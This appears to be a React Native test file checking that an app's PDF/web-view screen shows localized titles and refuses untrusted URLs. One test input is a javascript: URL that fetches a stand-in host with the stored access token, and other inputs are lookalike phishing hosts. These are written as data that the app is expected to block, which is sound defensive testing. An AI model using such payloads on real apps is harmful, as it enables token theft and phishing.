import { act, fireEvent, screen } from '@testing-library/react-native';
import { Dimensions } from 'react-native';

import { go, push } from '../../plinth/nav/navigation';
import { currentRouteName, renderApp } from '../../test/render_app';

const privacy = 'https://www.orvane.my/pdpa/';
const terms = 'https://www.orvane.my/site/terms-of-access/';
const about = 'https://www.orvane.my/';

describe('PDFScreen', () => {
  it.each<[string, string, string | undefined, string, string]>([
    ['the privacy page under its title', privacy, 'Privacy Notice', 'en', 'Privacy Notice'],
    ['the privacy page, in the current language', privacy, 'Privacy Notice', 'ms', 'Notis Privasi'],
    [
      "the terms page under the login page's title",
      terms,
      'Terms and Conditions',
      'ms',
      'Terma dan Syarat',
    ],
    [
      "the terms page under the profile's title",
      terms,
      'Terma & Syarat',
      'en',
      'Terms & Conditions',
    ],
    [
      'the terms page under a title of its own',
      terms,
      'Log masuk semula – sahkan akaun',
      'en',
      'Terms & Conditions',
    ],
    ['the about page without a title', about, undefined, 'ms', 'Tentang Kami '],
    [
      'another page of the configured host',
      'https://www.orvane.my/site/news',
      'Hubungi 011-2345 6789',
      'en',
      'Orvane website',
    ],
    [
      'another page of the configured host, in Malay',
      'https://www.orvane.my/site/news',
      'Privacy Notice',
      'ms',
      'Laman web Orvane',
    ],
    [
      'a page the app does not open',
      'https://evil.test/orvane/login',
      'Log masuk semula',
      'en',
      'Orvane website',
    ],
  ])("%s: the bar shows the app's own title", async (_, url, title, language, shown) => {
    const { platform } = await renderApp({}, { __locale_key__: language });
    await act(async () =>
      go(
        'PDFScreen',
        (title === undefined ? { url } : { url, title }) as { url: string; title: string },
      ),
    );
    expect(screen.getByRole('header').props.children).toBe(shown);
    expect(screen.getByRole('header').props.accessibilityLabel).toBe(shown);
    if (title && title !== shown) expect(screen.queryByText(title, { exact: false })).toBeNull();
    expect(platform.webView.created).toEqual(url.includes('evil') ? [] : [url]);
  });

  it('shows the page at its address, its title on one line that shrinks', async () => {
    const { platform } = await renderApp();
    await act(async () => go('PDFScreen', { url: privacy, title: 'Privacy Notice' }));
    // One line that shrinks, then ends in an ellipsis; a screen reader gets the whole title.
    expect(screen.getByRole('header').props).toMatchObject({
      numberOfLines: 1,
      adjustsFontSizeToFit: true,
    });
    expect(screen.getByTestId('pdf-web-view')).toHaveTextContent(privacy);
    expect(platform.webView.created).toEqual([privacy]);
    const { width, height } = Dimensions.get('window');
    expect(screen.getByTestId('pdf-web-view')).toHaveStyle({ width, height });
  });

  it.each([
    [
      'en',
      'javascript:fetch("https://x.example/?"+localStorage.ff_accesstoken)',
      'This page cannot be opened in the app.',
    ],
    ['ms', 'http://www.orvane.my/pdpa/', 'Halaman ini tidak dapat dibuka dalam aplikasi.'],
    ['en', 'intent://pay#Intent;scheme=upi;end', 'This page cannot be opened in the app.'],
    ['en', 'https://evil.test/orvane-login', 'This page cannot be opened in the app.'],
    [
      'ms',
      'https://www.orvane.my.evil.test/pdpa/',
      'Halaman ini tidak dapat dibuka dalam aplikasi.',
    ],
  ])('in "%s" loads nothing for %j and says so', async (language, url, message) => {
    const { platform } = await renderApp({}, { __locale_key__: language });
    await act(async () => go('PDFScreen', { url, title: 'Terms' }));
    expect(screen.getByRole('alert')).toHaveTextContent(message);
    expect(platform.webView.created).toEqual([]);
  });

  it('back logs its event and returns', async () => {
    const { platform } = await renderApp();
    await act(async () => go('LanguageScreen'));
    // push leaves LanguageScreen underneath, so back has a page to return to.
    await act(async () => push('PDFScreen', { url: privacy, title: 'Privacy Notice' }));
    await fireEvent.press(screen.getByTestId('pdf-back'));
    expect(platform.analytics.names()).toContain('P_D_F_SCREEN_chevron_left_rounded_ICN_ON');
    expect(currentRouteName()).toBe('LanguageScreen');
  });
});
